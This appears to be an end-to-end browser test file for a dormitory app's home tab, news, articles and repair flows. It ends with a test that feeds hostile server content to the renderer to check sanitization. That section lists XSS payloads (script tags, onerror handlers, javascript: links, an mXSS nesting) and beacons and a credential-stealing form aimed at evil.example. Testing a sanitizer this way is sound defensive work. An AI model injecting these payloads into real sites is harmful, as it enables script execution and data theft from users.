// The home tab and its content as a new user and then a student meets them: the
// banner, notices and featured schools, a news item, an article, an advert detail
// and a text repair that reaches the backend; and hostile server content that must
// neither run nor reach outside this machine.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Browser, Page } from 'playwright-core'
import { devState, endJourney, startJourney, type RunningBackend } from './support'

/**
 * One page serves the whole file, so the tests depend on their order: the login made by the
 * student test is still in force for the video repair, and the repairs it sends stay in the
 * backend's list.
 */
let backend: RunningBackend
let browser: Browser
let page: Page
/** Every address the page asked for that is not this machine. */
const outside: string[] = []

const STUDENT = '13800000001'

beforeAll(async () => {
  ;({ backend, browser, page } = await startJourney())
  // Set before the first page load, so no request escapes it. Local requests go on unchanged;
  // others are noted in `outside` and aborted, so the list can be checked without anything leaving
  // the machine.
  await page.route('**/*', (route) => {
    const host = new URL(route.request().url()).hostname
    if (host === '127.0.0.1' || host === 'localhost') return route.continue()
    outside.push(route.request().url())
    return route.abort()
  })
})

afterAll(() => endJourney({ browser, backend }))

/**
 * Moves inside the running app instead of loading the page afresh. The path is passed as an
 * argument because the function runs in the browser and cannot see the test's variables.
 */
const nav = (path: string) => page.evaluate((p) => (window as any).__lanqiNav.navigateTo(p), path)
const back = () => page.evaluate(() => (window as any).__lanqiNav.navigateBack())

describe('the home tab and its content', () => {
  it('greets a new user with the banner, the notices and the featured schools', async () => {
    await page.goto(backend.url)
    const front = page.locator('[data-test="home-banner"] .lq-c3d-front img')
    await front.waitFor({ timeout: 15000 })
    // `complete` is also true for a picture that failed to load; only a natural width above zero
    // shows that it was decoded.
    await expect.poll(() => front.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
    await expect.poll(() => page.locator('[data-test="carousel-slide"]').count()).toBe(4)
    await expect
      .poll(() => page.locator('[data-test="home-notices"]').innerText())
      .toContain('新生入学有这几个地方你一定要看')
    expect(await page.locator('[data-test="school-item"]').count()).toBe(5)
    // Nobody logged in: no shortcuts.
    expect(await page.locator('[data-test="home-shortcuts"]').count()).toBe(0)
    await page.locator('[data-test="school-item"]').nth(1).click()
    await page.locator('[data-test="school-preview"]').waitFor()
    await page.locator('[data-test="school-preview"]').click()
    await page.locator('[data-test="school-preview"]').waitFor({ state: 'detached' })
  })

  it('opens the advert behind a banner picture and reports the tap', async () => {
    // Found by its picture and not by its position, so the locator keeps to the same slide while
    // the carousel turns.
    const advert = page.locator('[data-test="carousel-slide"]', { has: page.locator('img[alt="校园流量卡"]') })
    // A side picture comes to the front on a tap; the front one opens. The carousel is
    // always moving, so the taps go straight to the slide.
    const isFront = () => advert.evaluate((el) => el.classList.contains('lq-c3d-front'))
    // The position is checked before each tap, so a slide already in front is left for the tap
    // after the loop to open. Eight rounds of 600 ms give it about five seconds; if it never gets
    // there, the wait for the advert picture fails.
    for (let i = 0; i < 8 && !(await isFront()); i++) {
      await advert.dispatchEvent('click')
      await page.waitForTimeout(600)
    }
    await advert.dispatchEvent('click')
    await page.locator('[data-test="advert-picture"]').waitFor({ timeout: 15000 })
    await page.locator('[data-test="consult"]').click()
    await page.getByText('系统会获取您的手机号以便工作人员于近期进行联络,请您保持电话畅通。').waitFor()
    await page.locator('.van-dialog__confirm').click()
    await page.locator('.van-dialog').waitFor({ state: 'hidden' })
    const clicks = (await devState(backend.url)).adClicks
    // The match is exact in number and order. However many taps the loop above needed, three
    // reports must result, so a tap that only turns the carousel may not add one.
    expect(clicks.map((c: any) => c.clickPosition)).toEqual(['0', '1', '2'])
    await back()
  })

  it('lists the news ten at a time and shows an article from its Markdown', async () => {
    await nav('/pages/news/newslist')
    const items = page.locator('[data-test="news-item"]:visible')
    await expect.poll(() => items.count(), { timeout: 15000 }).toBe(12)
    await items.filter({ hasText: '宿舍门锁系统完成升级' }).click()
    const article = page.locator('[data-test="news-article"]:visible')
    await article.locator('h2', { hasText: '开通步骤' }).waitFor({ timeout: 15000 })
    expect(await article.locator('li').count()).toBe(3)
    // One step back for the article, one for the list.
    await back()
    await back()
  })

  it('shows a student the study page and one of its articles, and takes a text repair', async () => {
    await page.locator('[data-test="tab-bar"]').getByText('开门').click()
    await page.getByText('同意', { exact: true }).click()
    await page.locator('[data-test="login-name"] input').fill(STUDENT)
    await page.locator('[data-test="login-password"] input').fill('12345678')
    await page.locator('[data-test="login-submit"]').click()
    // The shortcuts were absent while nobody was logged in, so this one appearing shows that the
    // login has taken effect.
    await page.locator('[data-test="shortcut-study"]').waitFor({ timeout: 15000 })
    await page.locator('[data-test="shortcut-study"]').click()
    await page.locator('[data-test="article-entry"]:visible').first().waitFor({ timeout: 15000 })
    await page.locator('[data-test="article-entry"]:visible', { hasText: '申请时间表' }).click()
    const rich = page.locator('[data-test="rich-text"]:visible')
    await rich.locator('h2', { hasText: '早规划，早录取' }).waitFor({ timeout: 15000 })
    // The text can be there before the picture, whose natural width stays 0 until it has loaded.
    await expect
      .poll(() => rich.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth))
      .toBeGreaterThan(0)
    await back()
    await back()

    // The open-door tab caches the student's rooms, which the repair screen offers.
    await page.locator('[data-test="tab-bar"]').getByText('开门').click()
    await page.locator('[data-test="lock-item"]').first().waitFor({ timeout: 15000 })
    await nav('/pages/user/repair')
    await page.locator('[data-test="repair-description"] textarea').fill('卫生间门锁反锁后打不开')
    await page.locator('[data-test="repair-submit"]').click()
    await page.locator('.van-toast', { hasText: '报修成功' }).first().waitFor({ timeout: 15000 })
    const repairs = (await devState(backend.url)).repairs
    // The array must hold exactly one repair, though that repair may have more fields than the
    // three named here.
    expect(repairs).toMatchObject([{ description: '卫生间门锁反锁后打不开', schoolNo: '1001', dormNo: '101' }])
  })
})

describe('a video repair', () => {
  it('films with the camera stand-in, sends the video and keeps it in the backend', async () => {
    await page.evaluate(() => (window as any).__lanqiNav.switchTab('/pages/home/home'))
    await page.locator('[data-test="shortcut-repair"]').click()
    await page.locator('[data-test="fault-room"]:visible').first().waitFor({ timeout: 15000 })
    await page.locator('[data-test="fault-record"]:visible').click()
    // No camera in a headless browser: the demo films a generated clip, never a file from the gallery.
    await page.locator('.lq-rec-stop').waitFor({ timeout: 15000 })
    // Lets the clip run for a moment before it is stopped; the size check at the end needs a video
    // with content.
    await page.waitForTimeout(1200)
    await page.locator('.lq-rec-stop').click()
    await page.locator('[data-test="fault-video"]:visible').waitFor({ timeout: 15000 })
    await page.locator('[data-test="fault-description"]:visible textarea').fill('门锁按键失灵')
    await page.locator('[data-test="fault-submit"]:visible').click()
    await page.locator('.van-toast', { hasText: '提交成功' }).first().waitFor({ timeout: 15000 })
    const repairs = (await devState(backend.url)).repairs
    // The text repair of the earlier test is still in the list, so the video repair is looked for
    // at the end.
    expect(repairs.at(-1)).toMatchObject({ description: '门锁按键失灵', dormNo: '101' })
    expect(repairs.at(-1).videoSize).toBeGreaterThan(0)
  })
})

/**
 * Each entry tries another way to run code, fetch from outside or cover the screen. The value put
 * in `__pwned` tells which one ran, and the plain last paragraph shows that the whole text was
 * rendered.
 */
const HOSTILE_HTML = [
  '<h2>宿舍通知</h2>',
  '<script>window.__pwned = "script"</script>',
  '<img src="x" onerror="window.__pwned = \'onerror\'">',
  '<img src="https://evil.example/track.png">',
  '<img src="//evil.example/t2.png"><img src="https://127.0.0.1@evil.example/t3.png">',
  '<svg><image href="https://evil.example/svg.png"></image><script>window.__pwned="svg"</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'"></style></mglyph></table></mtext></math>',
  '<a id="evil-link" href="javascript:window.__pwned=\'link\'">点我</a>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#c00">盖住整个页面</div>',
  '<style>*{background:url(https://evil.example/css.png)!important}</style>',
  '<form action="https://evil.example/steal"><input name="pwd"><button id="evil-button">登录</button></form>',
  '<a href="https://news.example/a" ping="https://evil.example/ping">原文</a>',
  '<video poster="https://evil.example/p.png"><source src="https://evil.example/v.mp4"></video>',
  '<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/o"></object>',
  '<p>正文结束</p>',
].join('\n')

/**
 * Joined by blank lines so that each entry is a Markdown block of its own.
 */
const HOSTILE_MD = [
  '## 通知',
  '<script>window.__pwned="md-script"</script>',
  '[点我](javascript:window.__pwned="md-link")',
  '![追踪](https://evil.example/md.png)',
  '<img src=x onerror="window.__pwned=\'md-onerror\'">',
  '正文结束',
].join('\n\n')

describe('hostile server content', () => {
  it('renders articles and news with nothing run, nothing fetched from outside and nothing covering the screen', async () => {
    const alerts: string[] = []
    // With a listener attached Playwright no longer closes dialogs itself, so the handler must
    // dismiss them or the page would hang.
    page.on('dialog', (d) => {
      alerts.push(d.message())
      void d.dismiss()
    })
    // Playwright tries the route added last first, so this answer comes before the catch-all route
    // and the backend is not asked. Its id matches the `id=1` in the path opened below.
    await page.route('**/baseindeximage/all', (route) =>
      route.fulfill({ json: { data: [{ id: 1, content: HOSTILE_HTML }], total: 1 } }),
    )
    await page.route('**/news/selectbyprimarykey', (route) =>
      route.fulfill({ json: { newsTitle: '测试', newsTime: '2026-01-01 00:00:00', newsContent: HOSTILE_MD } }),
    )
    await nav('/pages/RichText/RichText?text=x&title=测试&id=1')
    const rich = page.locator('[data-test="rich-text"]:visible')
    // Without this wait the checks for absence could pass on a screen still empty.
    await rich.getByText('正文结束').waitFor({ timeout: 15000 })
    // A tap on what was a script link or a form button does nothing.
    await rich.getByText('点我').click()
    await rich.getByText('登录').click()
    // The title bar is still what sits at the top of the screen.
    expect(await page.evaluate(() => !!document.elementFromPoint(195, 20)?.closest('.van-nav-bar'))).toBe(true)
    await back()

    await nav('/pages/news/newsshow?id=1')
    const news = page.locator('[data-test="news-article"]:visible')
    await news.getByText('正文结束').waitFor({ timeout: 15000 })
    await news.getByText('点我').click()
    // Nothing signals that a script did not run, so late errors and requests get a second to show
    // up.
    await page.waitForTimeout(1000)

    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    expect(alerts).toEqual([])
    // Filled since the start of the file, so this covers the earlier tests as well.
    expect(outside).toEqual([])
    // Catches addresses that cause no request by themselves, such as a form's `action` or a link's
    // `ping`.
    const html = await page.evaluate(() => document.body.innerHTML)
    expect(html).not.toContain('evil.example')
    await back()
  })
})
